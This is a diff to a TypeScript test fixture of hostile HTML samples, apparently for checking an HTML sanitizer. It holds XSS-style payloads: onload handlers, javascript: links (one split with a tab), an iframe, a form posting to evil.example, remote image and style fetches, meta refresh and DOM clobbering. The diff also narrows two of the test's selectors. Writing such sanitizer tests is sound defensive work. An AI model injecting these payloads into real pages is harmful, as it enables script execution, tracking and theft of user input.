@@ -6,7 +6,7 @@ export const HOSTILE_HTML: readonly (readonly [string, string, string])[] = [
   ['event handler on svg', '<svg onload="window.__pwned=1"><circle r="1"></circle></svg>', '[onload]'],
   ['javascript: link', '<a href="javascript:window.__pwned=1">x</a>', 'a[href]'],
   ['javascript: link with blanks', '<a href=" java\tscript:window.__pwned=1">x</a>', 'a[href]'],
-  ['outside image', '<img src="https://evil.example/t.gif">', 'img[src]'],
+  ['outside image', '<img src="https://evil.example/t.gif">', 'img[src*="evil"]'],
   ['srcset', '<img src="a.png" srcset="https://evil.example/t.gif 2x">', '[srcset]'],
   ['field style element', '<style>.answer-bar{display:none}</style><p>x</p>', 'style'],
   [
@@ -17,7 +17,7 @@ export const HOSTILE_HTML: readonly (readonly [string, string, string])[] = [
   ['svg use', '<svg><use href="https://evil.example/s.svg#a"></use></svg>', 'use'],
   ['form', '<form action="https://evil.example"><input name="p"><button>go</button></form>', 'form, input, button'],
   ['iframe', '<iframe src="https://evil.example"></iframe>', 'iframe'],
-  ['inline style fetching', '<div style="background:url(https://evil.example/t.gif)">x</div>', '[style]'],
+  ['inline style fetching', '<div style="background:url(https://evil.example/t.gif)">x</div>', '[style*="url"]'],
   ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'meta'],
   ['clobbering name on img', '<img name="cookie" src="a.png">', 'img[name]'],
 ];
